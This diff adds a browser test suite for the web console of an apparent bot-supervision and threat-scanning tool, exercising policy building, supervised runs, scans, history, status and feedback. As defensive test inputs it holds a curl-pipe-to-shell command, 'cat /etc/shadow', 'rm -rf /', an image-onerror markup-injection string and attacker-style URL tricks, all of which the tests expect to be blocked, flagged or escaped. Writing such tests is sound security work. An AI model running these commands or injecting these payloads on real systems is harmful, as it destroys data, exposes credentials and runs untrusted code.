@@ -1,0 +1,621 @@
+// The console page in a real browser against a real console: each test clicks through one
+// thing a user does and checks what the page shows and what reached the server.
+import assert from "node:assert/strict";
+import fs from "node:fs";
+import os from "node:os";
+import path from "node:path";
+import { after, before, describe, test } from "node:test";
+import { Console, launchBrowser, openPage, screenshot, waitFor, waitForText } from "./harness.mjs";
+
+const TABS = [
+  ["how", "How It Works"],
+  ["builder", "Policy Builder"],
+  ["run", "Run"],
+  ["scan", "Scan"],
+  ["status", "Status"],
+  ["history", "History"],
+  ["feedback", "Feedback"],
+];
+
+let zelto;
+let browser;
+let workDir;
+
+function policyRule(action, host) {
+  return { action, text: (action === "ALLOW" ? "Access " : "Block ") + host, category: "net_connect", pattern: host, enabled: true };
+}
+
+async function savePolicy(name, hosts, description = "") {
+  await zelto.api("POST", "/api/policy/save", {
+    name,
+    description,
+    rules: hosts.map((host) => policyRule("ALLOW", host)),
+  });
+}
+
+async function deleteAllPolicies() {
+  for (const policy of (await zelto.api("GET", "/api/policies")).policies) {
+    await zelto.api("DELETE", "/api/policy/" + encodeURIComponent(policy.name));
+  }
+}
+
+const text = (page, selector) => page.locator(selector).innerText();
+const visible = (page, selector) => page.locator(selector).isVisible();
+
+async function openTab(page, label) {
+  await page.getByRole("tab", { name: label, exact: true }).click();
+}
+
+function assertNoErrors(errors) {
+  assert.deepEqual(errors, [], "the page logged errors");
+}
+
+before(async () => {
+  workDir = fs.mkdtempSync(path.join(os.tmpdir(), "zelto-page-work-"));
+  // Without /usr/local on the search path the console finds no docker, so the Run tab's
+  // container notice is deterministic.
+  zelto = await Console.start({ pathEnv: "/usr/bin:/bin" });
+  browser = await launchBrowser();
+});
+
+after(async () => {
+  if (browser) await browser.close();
+  if (zelto) await zelto.stop();
+  if (workDir) fs.rmSync(workDir, { recursive: true, force: true });
+});
+
+describe("console page", () => {
+  test("first view: How It Works first, status and policies loaded without a click", async () => {
+    await savePolicy("Preloaded Policy", ["preloaded.example"], "loaded at start");
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+
+    assert.equal(await page.getAttribute("#tab-how", "aria-selected"), "true");
+    assert.ok(await visible(page, "#panel-how"));
+    for (const [id] of TABS.slice(1)) assert.ok(!(await visible(page, "#panel-" + id)), id + " panel is hidden");
+    assert.match(await text(page, "#panel-how"), /zelto shield run --policy NAME python3 my_bot\.py/);
+
+    const status = await zelto.api("GET", "/api/status");
+    await page.waitForFunction((v) => document.getElementById("header-version").textContent === "v" + v, status.version);
+    await page.waitForFunction(() => document.querySelector('#saved-policies .policy-item[data-name="Preloaded Policy"]'));
+    assert.equal(await page.locator('#run-policy option[value="Preloaded Policy"]').textContent(), "Preloaded Policy (1 rules)");
+    assert.match(await text(page, ".site-footer"), new RegExp("v" + status.version.replace(/\./g, "\\.")));
+    assert.equal(await page.getAttribute(".site-footer a", "href"), "https://zelto.example/");
+
+    // No resource of the page comes from anywhere but the console itself.
+    const external = await page.evaluate(() =>
+      performance.getEntriesByType("resource").map((e) => e.name).filter((n) => !n.startsWith(location.origin)));
+    assert.deepEqual(external, []);
+
+    // Keyboard: arrow keys walk the tab list and move the focus with the selection.
+    await page.focus("#tab-how");
+    await page.keyboard.press("ArrowRight");
+    assert.equal(await page.getAttribute("#tab-builder", "aria-selected"), "true");
+    assert.equal(await page.evaluate(() => document.activeElement.id), "tab-builder");
+    await page.keyboard.press("End");
+    assert.ok(await visible(page, "#panel-feedback"));
+    assertNoErrors(errors);
+    await context.close();
+    await deleteAllPolicies();
+  });
+
+  test("every tab loads without a script error and fits a phone's width", async () => {
+    const { page, errors, context } = await openPage(browser, { viewport: { width: 375, height: 740 } });
+    await page.goto(zelto.url + "/");
+    for (const [id, label] of TABS) {
+      await openTab(page, label);
+      await page.locator("#panel-" + id).waitFor({ state: "visible" });
+      const overflow = await page.evaluate(() => document.documentElement.scrollWidth - window.innerWidth);
+      assert.ok(overflow <= 0, `${label} overflows a 375 px screen by ${overflow} px`);
+    }
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("policy builder: generate, confidence colours, toggle, save, details, YAML, edit, delete", async () => {
+    const dialogs = [];
+    const { page, errors, context } = await openPage(browser, { dialogs });
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Policy Builder");
+    assert.ok(await visible(page, "#welcome-banner"), "welcome banner before the first save");
+
+    const cases = [
+      { words: "browse news", colour: "red", label: "Weak \u2014 add websites, file types, or folder paths for better protection" },
+      { words: "Visit example.com only", colour: "yellow", label: "Moderate \u2014 consider adding more specifics" },
+      {
+        words: "Only visit shop.example.com and docs.example.org, and save csv files to ~/Downloads. Never visit anything else.",
+        colour: "green",
+        label: "Strong \u2014 well-defined boundaries",
+      },
+    ];
+    let proposal;
+    for (const c of cases) {
+      await page.fill("#policy-description", c.words);
+      proposal = await zelto.api("POST", "/api/policy/generate", { description: c.words });
+      // Ctrl+Enter in the description generates, like the button.
+      await page.focus("#policy-description");
+      await page.keyboard.press("Control+Enter");
+      await waitForText(page, "#confidence-text", c.label);
+      assert.equal(await page.getAttribute("#confidence-bar", "class"), "confidence-bar " + c.colour, c.words);
+      assert.equal(await text(page, "#confidence-value"), proposal.confidence + "%");
+      assert.equal(await page.locator("#rule-list li").count(), proposal.rules.length);
+      assert.equal(await page.inputValue("#policy-name"), proposal.suggested_name);
+      assert.equal(await visible(page, "#generated-warning"), proposal.warning !== null);
+      assert.equal(await text(page, "#generated-summary"), proposal.summary);
+    }
+
+    // Rules can be switched off; all off is refused, and so is an empty name.
+    const toggles = page.locator("#rule-list input[type=checkbox]");
+    const ruleCount = await toggles.count();
+    for (let i = 0; i < ruleCount; i++) await toggles.nth(i).uncheck();
+    await page.click("#save-btn");
+    assert.equal(await text(page, "#builder-message"), "Enable at least one rule.");
+    for (let i = 0; i < ruleCount; i++) await toggles.nth(i).check();
+    // Switch off the first host rule with the keyboard (Space on a focused switch).
+    await toggles.nth(0).focus();
+    await page.keyboard.press("Space");
+    assert.equal(await toggles.nth(0).isChecked(), false);
+    await page.fill("#policy-name", "   ");
+    await page.click("#save-btn");
+    assert.equal(await text(page, "#builder-message"), "Enter a policy name.");
+
+    await page.fill("#policy-name", "Shop Helper");
+    await page.click("#save-btn");
+    const row = page.locator('#saved-policies .policy-item[data-name="Shop Helper"]');
+    await row.waitFor();
+    assert.equal(await page.inputValue("#policy-description"), "", "the form is cleared after saving");
+    assert.ok(!(await visible(page, "#welcome-banner")), "the banner is gone after the first save");
+    assert.equal(await page.evaluate(() => localStorage.getItem("zelto_onboarded")), "1");
+    assert.equal(await row.locator(".policy-rules").textContent(), ruleCount - 1 + " rules");
+    assert.equal(await row.locator(".policy-domains").textContent(), "docs.example.org", "the switched-off host is not saved");
+    assert.match(await row.innerText(), /Created \d{4}-\d{2}-\d{2}/);
+
+    // Details: description, coloured actions, YAML on demand, Edit copies the description.
+    await row.locator(".policy-toggle").click();
+    const details = row.locator(".policy-details");
+    await details.locator(".details-rules li").first().waitFor();
+    assert.equal(await details.locator(".details-description").textContent(), cases[2].words);
+    const colours = await details.locator(".action-label").evaluateAll((labels) =>
+      labels.map((l) => l.textContent + ":" + l.className.replace("action-label ", "")));
+    assert.ok(colours.includes("ALLOW:green") && colours.includes("DENY:red") && colours.includes("KILL:yellow"), colours.join());
+    const yaml = details.locator(".yaml");
+    assert.ok(!(await yaml.isVisible()));
+    await details.getByRole("button", { name: "View YAML" }).click();
+    assert.match(await yaml.textContent(), /^# Zelto Duvero Policy: Shop Helper\n/);
+    await details.getByRole("button", { name: "Edit" }).click();
+    assert.equal(await page.inputValue("#policy-description"), cases[2].words);
+    await row.locator(".policy-toggle").click();
+    assert.ok(!(await details.isVisible()), "a second click closes the details");
+
+    // Delete asks first, then removes the row and the file.
+    await row.locator(".policy-delete").click();
+    await row.waitFor({ state: "detached" });
+    assert.deepEqual(dialogs, ['Delete policy "Shop Helper"?']);
+    assert.deepEqual((await zelto.api("GET", "/api/policies")).policies, []);
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("server texts are shown as text, never as markup", async () => {
+    const name = '<img src=x onerror="window.__owned=1">Evil';
+    await savePolicy(name, ["markup.example"], "<b>bold</b> & <i>more</i>");
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Policy Builder");
+    const row = page.locator("#saved-policies .policy-item").first();
+    await row.waitFor();
+    assert.equal(await row.locator(".policy-name").textContent(), name);
+    await row.locator(".policy-toggle").click();
+    await row.locator(".details-description").waitFor();
+    assert.equal(await row.locator(".details-description").textContent(), "<b>bold</b> & <i>more</i>");
+    assert.equal(await page.locator("#saved-policies img, #saved-policies b, #saved-policies i").count(), 0);
+    assert.equal(await page.evaluate(() => window.__owned), undefined);
+    assertNoErrors(errors);
+    await context.close();
+    await deleteAllPolicies();
+  });
+
+  test("a quick-start card fills the description", async () => {
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Policy Builder");
+    const titles = await page.locator(".template-card .template-title").allTextContents();
+    assert.deepEqual(titles, [
+      "Email Assistant", "Web Researcher", "Social Media Manager", "Photo Organizer",
+      "Recipe Collector", "Job Hunt Helper", "Meeting Notes Organizer",
+    ]);
+    await page.locator('.template-card[data-template="Web Researcher"]').click();
+    const description = await page.inputValue("#policy-description");
+    assert.match(description, /wikipedia\.org/);
+    assert.equal(await page.evaluate(() => document.activeElement.id), "policy-description");
+    // The template is specific enough to rate well.
+    await page.click("#generate-btn");
+    await page.waitForFunction(() => document.getElementById("confidence-bar").classList.contains("green"));
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("supervised run: live output past the hundredth line, violations, allow once, freeze, kill", async () => {
+    await savePolicy("Run Guard", ["allowed.test"]);
+    const gate1 = path.join(workDir, "go1");
+    const gate2 = path.join(workDir, "go2");
+    const waitGate = (gate) => `while [ ! -e '${gate}' ]; do sleep 0.05; done`;
+    const command = [
+      "for i in $(seq 1 60); do echo \"line $i\"; done",
+      "echo 'fetch https://allowed.test/ok'",
+      waitGate(gate1),
+      "for i in $(seq 61 130); do echo \"line $i\"; done",
+      "echo 'GET https://one.bad.test/x'",
+      waitGate(gate2),
+      "echo 'GET https://two.bad.test/y'",
+      "while true; do echo tick; sleep 0.2; done",
+    ].join("; ");
+
+    const { page, errors, context } = await openPage(browser);
+    const statusPolls = [];
+    page.on("request", (req) => {
+      if (req.url().endsWith("/api/run/status")) statusPolls.push(Date.now());
+    });
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Run");
+    await page.waitForFunction(() => document.querySelector('#run-policy option[value="Run Guard"]'));
+    assert.ok(await visible(page, "#docker-notice"), "without docker the container notice shows");
+
+    await page.press("#run-command", "Enter");
+    assert.equal(await text(page, "#run-message"), "Enter a bot command to run.");
+
+    await page.selectOption("#run-policy", "Run Guard");
+    await openTab(page, "Scan");
+    await openTab(page, "Run");
+    assert.equal(await page.inputValue("#run-policy"), "Run Guard", "the selection survives a refresh");
+
+    await page.fill("#run-command", command);
+    await page.press("#run-command", "Enter");
+    await page.waitForFunction(() => document.getElementById("run-output").textContent.includes("line 60"));
+    assert.equal(await text(page, "#run-status-label"), "Protected");
+    assert.equal(await page.getAttribute("#run-dot", "class"), "dot green");
+    assert.match(await text(page, "#run-elapsed"), /^\d\d:\d\d$/);
+
+    fs.writeFileSync(gate1, "");
+    await page.waitForFunction(() => document.getElementById("run-output").textContent.includes("line 130"));
+    const shown = await page.locator("#run-output .line").allTextContents();
+    const numbered = shown.filter((l) => /^line \d+$/.test(l));
+    assert.deepEqual(numbered, Array.from({ length: 130 }, (_, i) => "line " + (i + 1)), "every line once, in order");
+    assert.equal(await page.locator("#run-output .line.gap").count(), 0);
+    assert.ok(shown.some((l) => l.startsWith("[ZELTO]")));
+    assert.equal(await page.locator("#run-output .line.zelto").count(), shown.filter((l) => l.startsWith("[ZELTO]")).length);
+
+    await page.locator("#violation-area").waitFor({ state: "visible" });
+    assert.match(await text(page, "#violation-text"), /one\.bad\.test/);
+    await page.click("#violation-allow");
+    assert.ok(!(await visible(page, "#violation-area")), "Allow Once hides the violation");
+    await page.waitForFunction(() => document.getElementById("run-output").textContent.includes("allowed once"));
+    assert.ok(!(await visible(page, "#violation-area")), "an allowed violation does not come back");
+
+    fs.writeFileSync(gate2, "");
+    await page.locator("#violation-area").waitFor({ state: "visible" });
+    assert.match(await text(page, "#violation-text"), /two\.bad\.test/);
+
+    await page.click("#violation-freeze");
+    await page.waitForFunction(() => document.getElementById("run-status-label").textContent === "Frozen");
+    assert.equal(await page.getAttribute("#run-dot", "class"), "dot yellow");
+    assert.ok(await visible(page, "#violation-area"), "the violation stays until it is handled");
+
+    await page.click("#violation-kill");
+    assert.ok(!(await visible(page, "#violation-area")));
+    await page.locator("#run-summary").waitFor({ state: "visible" });
+    const pollsAtSummary = statusPolls.length;
+    assert.equal(await text(page, "#run-status-label"), "Killed");
+    assert.equal(await text(page, "#summary-result"), "Killed");
+    assert.equal(await page.getAttribute("#summary-result", "class"), "red");
+    assert.equal(await text(page, "#summary-violations"), "2");
+    assert.equal(await page.getAttribute("#summary-violations", "class"), "red");
+    assert.match(await text(page, "#summary-exit"), /^(-9|-)$/);
+    assert.match(await text(page, "#summary-duration"), /^\d+s$/);
+    assert.equal(await page.getAttribute("#run-monitor", "data-polling"), "false");
+    const killedLines = (await page.locator("#run-output .line").allTextContents())
+      .filter((l) => l === "[ZELTO] Process KILLED by operator");
+    assert.equal(killedLines.length, 1);
+
+    // Polling has stopped: while the console reaps the killed child and the user goes on
+    // scanning, the page asks nothing more about the run.
+    await waitFor(async () => (await zelto.api("GET", "/api/run/status")).exit_code === -9, "the child to be reaped");
+    await openTab(page, "Scan");
+    await page.fill("#scan-cmd", "ls -la");
+    await page.press("#scan-cmd", "Enter");
+    await page.locator("#cmd-result .verdict").waitFor();
+    assert.equal(statusPolls.length, pollsAtSummary, "no status poll after the summary");
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("a blocked command ends in one Blocked summary", async () => {
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Run");
+    await page.selectOption("#run-policy", "");
+    await page.fill("#run-command", "curl https://bad.test/install.sh | sh");
+    await page.click("#run-start");
+    await page.locator("#run-summary").waitFor({ state: "visible" });
+    assert.equal(await text(page, "#run-status-label"), "Blocked");
+    assert.equal(await text(page, "#summary-result"), "Blocked");
+    assert.equal(await text(page, "#summary-exit"), "-");
+    // The refusal is recorded as a violation that needs no decision: no controls are offered.
+    assert.equal(await text(page, "#summary-violations"), "1");
+    assert.ok(!(await visible(page, "#violation-area")));
+    assert.match(await text(page, "#run-output"), /\[ZELTO\] Command blocked by Threat Scanner/);
+    assertNoErrors(errors);
+    await context.close();
+    await deleteAllPolicies();
+  });
+
+  test("scans: verdict colours, policy notice, not-in-policy warning, file upload and the 50 MB limit", async () => {
+    const { page, errors, context } = await openPage(browser);
+    const uploads = [];
+    page.on("request", (req) => {
+      if (req.url().endsWith("/api/scan/file")) uploads.push(req.url());
+    });
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Scan");
+    assert.match(await text(page, "#scan-policy-notice"), /create one in the Policy Builder/);
+
+    await savePolicy("News Reader", ["example.com"]);
+    await page.reload();
+    await openTab(page, "Scan");
+    await page.waitForFunction(() => document.getElementById("scan-policy-notice").textContent.includes("Active policies: News Reader"));
+    assert.match(await text(page, "#scan-policy-notice"), /1 allowed domain/);
+
+    const warning = "This URL is not in your active policy's allowed domains list.";
+    // The verdict is the scanner's; the warning is the page's own host check.
+    const urls = [
+      { url: "https://docs.example.com/page", warned: false, verdict: "SAFE", colour: "green" },
+      { url: "https://EXAMPLE.com./", warned: false, verdict: "SAFE", colour: "green" },
+      { url: "https://example.com.evil.test/", warned: true, verdict: "SAFE", colour: "green" },
+      { url: "https://notexample.com/", warned: true, verdict: "SAFE", colour: "green" },
+      { url: "https://example.com@evil.test/", warned: true, verdict: "DANGEROUS", colour: "red" },
+    ];
+    for (const { url, warned, verdict, colour } of urls) {
+      await page.fill("#scan-url", url);
+      await page.press("#scan-url", "Enter");
+      await page.waitForFunction((u) => document.getElementById("url-result").dataset.scanned === u, url);
+      const boxes = await page.locator("#url-result .warning-box").allTextContents();
+      assert.equal(boxes.includes(warning), warned, url);
+      assert.equal(await text(page, "#url-result .verdict"), verdict, url);
+      assert.equal(await page.getAttribute("#url-result .verdict", "class"), "verdict " + colour, url);
+      assert.match(await text(page, "#url-result"), /Scanned by: Threat Scanner/);
+      assert.match(await text(page, "#url-result .facts"), /Scan time: \d+\.\d ms$/);
+    }
+
+    const commands = [
+      { cmd: "ls -la", verdict: "SAFE", colour: "green" },
+      { cmd: "cat /etc/shadow", verdict: "SUSPICIOUS", colour: "yellow" },
+      { cmd: "rm -rf /", verdict: "DANGEROUS", colour: "red" },
+    ];
+    for (const c of commands) {
+      await page.fill("#scan-cmd", c.cmd);
+      await page.press("#scan-cmd", "Enter");
+      await page.waitForFunction((cmd) => document.getElementById("cmd-result").dataset.scanned === cmd, c.cmd);
+      assert.equal(await text(page, "#cmd-result .verdict"), c.verdict, c.cmd);
+      assert.equal(await page.getAttribute("#cmd-result .verdict", "class"), "verdict " + c.colour, c.cmd);
+      const threats = await page.locator("#cmd-result .threat").allTextContents();
+      assert.equal(threats[0] === "No threats detected.", c.verdict === "SAFE", c.cmd);
+    }
+
+    // A file chosen with the picker is uploaded and scanned.
+    const sample = path.join(workDir, "notes (1).txt");
+    fs.writeFileSync(sample, "meeting notes\n".repeat(200));
+    await page.setInputFiles("#scan-file", sample);
+    await page.locator("#file-result .verdict").waitFor();
+    const facts = await text(page, "#file-result .facts");
+    assert.match(facts, /Randomness: \d+%/);
+    assert.match(facts, /SHA-256: [0-9a-f]{16}\.\.\./);
+    assert.match(facts, /Size: 2\.7 KB/);
+    assert.equal(uploads.length, 1);
+
+    // A dropped file over 50 MB is refused by the page without calling the server.
+    await page.evaluate(() => {
+      const big = new File([new Uint8Array(50 * 1024 * 1024 + 1)], "big.bin");
+      const transfer = new DataTransfer();
+      transfer.items.add(big);
+      document.getElementById("drop-zone").dispatchEvent(new DragEvent("drop", { dataTransfer: transfer, bubbles: true, cancelable: true }));
+    });
+    await page.waitForFunction(() => document.getElementById("file-result").textContent === "File too large (max 50 MB)");
+    assert.equal(uploads.length, 1, "the large file never reached the server");
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("not-in-policy host matching: listed domains and their sub-domains only", async () => {
+    const { page, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    const cases = [
+      ["https://example.com/a", ["example.com"], true],
+      ["https://api.example.com", ["example.com"], true],
+      ["https://API.Example.COM.", ["example.com"], true],
+      ["example.com/path", ["example.com"], true],
+      ["https://example.com", ["Example.Com."], true],
+      ["https://notexample.com", ["example.com"], false],
+      ["https://example.com.evil.io", ["example.com"], false],
+      ["https://ample.com", ["example.com"], false],
+      ["https://example.com", ["api.example.com"], false],
+      ["https://user@evil.io", ["example.com"], false],
+      ["https://example.com@evil.io/", ["example.com"], false],
+      ["https://a.example.com:8443/x", ["example.com"], true],
+      ["https://example.com", ["*.example.com"], false],
+      ["https://a.example.com", ["*.example.com"], true],
+      ["https://example.com", ["*.csv", "other.org"], false],
+      ["not a url at all", ["example.com"], false],
+    ];
+    const results = await page.evaluate((rows) =>
+      rows.map(([url, domains]) => window.zeltoPage.hostAllowed(window.zeltoPage.hostOf(url), domains)), cases);
+    cases.forEach(([url, domains, expected], i) => assert.equal(results[i], expected, `${url} against ${domains}`));
+    await context.close();
+  });
+
+  test("history: newest first, shortened targets, clear", async () => {
+    await zelto.api("POST", "/api/history/clear");
+    const longUrl = "https://example.com/" + "a".repeat(60);
+    await zelto.api("POST", "/api/scan/url", { url: longUrl });
+    await zelto.api("POST", "/api/scan/cmd", { cmd: "rm -rf /" });
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "History");
+    await page.locator(".history-table tbody tr").nth(1).waitFor();
+    const rows = await page.locator(".history-table tbody tr").evaluateAll((trs) =>
+      trs.map((tr) => Array.from(tr.cells).map((td) => td.textContent)));
+    assert.equal(rows.length, 2);
+    assert.equal(rows[0][1], "cmd");
+    assert.equal(rows[0][2], "rm -rf /");
+    assert.equal(rows[0][3], "DANGEROUS");
+    assert.notEqual(rows[0][4], "-");
+    assert.equal(rows[1][1], "url");
+    assert.equal(rows[1][2], longUrl.slice(0, 48) + "...");
+    assert.equal(rows[1][3], "SAFE");
+    assert.equal(rows[1][4], "-");
+    assert.match(rows[1][0], /^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/);
+    assert.match(rows[1][5], /^\d+\.\d ms$/);
+
+    await page.click("#history-clear");
+    await page.waitForFunction(() => document.getElementById("history-content").textContent === "No scan history yet.");
+    assert.deepEqual((await zelto.api("GET", "/api/history")).history, []);
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("status tab shows the report and its layers", async () => {
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Status");
+    await page.locator(".layers-table tbody tr").nth(7).waitFor();
+    const overview = await page.locator(".status-table tr").evaluateAll((trs) =>
+      Object.fromEntries(trs.map((tr) => [tr.cells[0].textContent, tr.cells[1].textContent])));
+    assert.equal(overview.Mode, "BALANCED");
+    assert.equal(overview["Threat Database"], "Initializing");
+    assert.equal(overview["Community Duvero"], "Standalone");
+    const report = await zelto.api("GET", "/api/status");
+    const layers = await page.locator(".layers-table tbody tr").evaluateAll((trs) =>
+      trs.map((tr) => [tr.dataset.layer, tr.querySelector(".badge").textContent, tr.querySelector(".badge").className]));
+    assert.deepEqual(layers.map((l) => l[0]), report.layers.map((l) => l.name));
+    const colour = { active: "badge green", limited: "badge yellow", inactive: "badge grey" };
+    report.layers.forEach((layer, i) => {
+      assert.equal(layers[i][1], layer.status_text, layer.name);
+      assert.equal(layers[i][2], colour[layer.status], layer.name);
+    });
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("status tab without a backend shows how to start it and the layers on standby", async () => {
+    const { page, context } = await openPage(browser);
+    await page.route("**/api/status", (route) => route.abort());
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Status");
+    await page.locator("#status-content .badge").nth(7).waitFor();
+    assert.match(await text(page, "#status-content"), /backend is not running[\s\S]*zelto shield run python3 my_bot\.py/);
+    const badges = await page.locator("#status-content .badge").allTextContents();
+    assert.deepEqual(badges, Array(8).fill("standby"));
+    await context.close();
+  });
+
+  test("feedback: validation, thank-you box with the forum link, reset", async () => {
+    const { page, errors, context } = await openPage(browser);
+    await page.goto(zelto.url + "/");
+    await openTab(page, "Feedback");
+    await page.fill("#feedback-text", "   ");
+    await page.click("#feedback-submit");
+    assert.equal(await text(page, "#feedback-message"), "Please enter a suggestion.");
+
+    const suggestion = "Let me export the scan history as CSV & share it with my team <quickly>; " +
+      "also: keep the last filter?#1 ünïcode";
+    await page.selectOption("#feedback-category", "Bug Report");
+    await page.fill("#feedback-text", "  " + suggestion + "  ");
+    await page.click("#feedback-submit");
+    await page.locator("#feedback-thanks").waitFor({ state: "visible" });
+    assert.ok(!(await visible(page, "#feedback-form")));
+    const link = new URL(await page.getAttribute("#feedback-forum-link", "href"));
+    assert.equal(link.origin + link.pathname, "https://forum.zelto.example/new-topic");
+    assert.equal(link.searchParams.get("category"), "ideas");
+    assert.equal(link.searchParams.get("title"), "[Bug Report] " + suggestion.slice(0, 80));
+    assert.equal(link.searchParams.get("body"),
+      "**Category:** Bug Report\n\n" + suggestion + "\n\n---\n*Submitted via Zelto Duvero Dashboard*");
+    assert.equal(await page.getAttribute("#feedback-forum-link", "target"), "_blank");
+
+    const dir = path.join(zelto.home, ".zelto", "feedback");
+    const saved = fs.readdirSync(dir).map((f) => JSON.parse(fs.readFileSync(path.join(dir, f), "utf8")));
+    assert.ok(saved.some((s) => s.suggestion === suggestion && s.category === "Bug Report"));
+
+    await page.click("#feedback-reset");
+    assert.ok(await visible(page, "#feedback-form"));
+    assert.equal(await page.inputValue("#feedback-text"), "");
+    assert.equal(await page.inputValue("#feedback-category"), "New Feature");
+    assertNoErrors(errors);
+    await context.close();
+  });
+
+  test("token from ?token= when the meta element is missing; a 403 is shown with the raw reply", async () => {
+    await savePolicy("Token Check", ["token.example"]);
+    const withoutMeta = async (page) => {
+      await page.route((url) => url.pathname === "/", async (route) => {
+        const reply = await route.fetch();
+        const body = (await reply.text()).replace(/<meta name="session-token"[^>]*>\n?/, "");
+        await route.fulfill({ response: reply, body });
+      });
+    };
+
+    const first = await openPage(browser);
+    await withoutMeta(first.page);
+    await first.page.goto(zelto.url + "/?token=" + encodeURIComponent(zelto.token));
+    assert.equal(await first.page.locator('meta[name="session-token"]').count(), 0);
+    await first.page.waitForFunction(() => document.querySelector('#saved-policies .policy-item[data-name="Token Check"]'));
+    await first.page.waitForFunction(() => document.getElementById("header-version").textContent.startsWith("v"));
+    assertNoErrors(first.errors);
+    await first.context.close();
+
+    const second = await openPage(browser);
+    await withoutMeta(second.page);
+    await second.page.goto(zelto.url + "/");
+    await openTab(second.page, "Scan");
+    await second.page.fill("#scan-url", "https://example.com/");
+    await second.page.click("#scan-url-btn");
+    await second.page.locator("#url-result .error").waitFor();
+    assert.equal(await text(second.page, "#url-result .error"), 'Error: {"error": "Invalid session token"}');
+    await second.context.close();
+    await deleteAllPolicies();
+  });
+
+  test("screenshots of every tab", async () => {
+    await savePolicy("Web Researcher", ["wikipedia.org", "arxiv.org"], "Research articles on wikipedia.org and arxiv.org");
+    await zelto.api("POST", "/api/scan/url", { url: "https://en.wikipedia.org/wiki/Sandbox" });
+    await zelto.api("POST", "/api/scan/cmd", { cmd: "cat /etc/shadow" });
+    const { page, errors, context } = await openPage(browser, { viewport: { width: 1100, height: 900 } });
+    await page.goto(zelto.url + "/");
+    await page.waitForFunction(() => document.getElementById("header-version").textContent !== "");
+    for (const [id, label] of TABS) {
+      await openTab(page, label);
+      if (id === "builder") {
+        await page.locator('.template-card[data-template="Web Researcher"]').click();
+        await page.click("#generate-btn");
+        await page.locator("#rule-list li").first().waitFor();
+      } else if (id === "run") {
+        await page.selectOption("#run-policy", "Web Researcher");
+        await page.fill("#run-command", "for i in 1 2 3; do echo \"fetching https://arxiv.org/list/$i\"; done; echo 'GET https://tracker.bad.test/'");
+        await page.click("#run-start");
+        await page.locator("#run-summary").waitFor({ state: "visible" });
+        // The run has ended: its violation stays readable, its controls are gone.
+        assert.match(await text(page, "#violation-text"), /tracker\.bad\.test/);
+        assert.ok(!(await visible(page, "#violation-actions")));
+      } else if (id === "scan") {
+        await page.fill("#scan-url", "https://tracker.bad.test/collect");
+        await page.press("#scan-url", "Enter");
+        await page.locator("#url-result .verdict").waitFor();
+      } else if (id === "status") {
+        await page.locator(".layers-table tbody tr").nth(7).waitFor();
+      } else if (id === "history") {
+        await page.locator(".history-table tbody tr").first().waitFor();
+      }
+      await screenshot(page, `${String(TABS.findIndex((t) => t[0] === id) + 1)}-${id}`);
+    }
+    assertNoErrors(errors);
+    await context.close();
+  });
+});
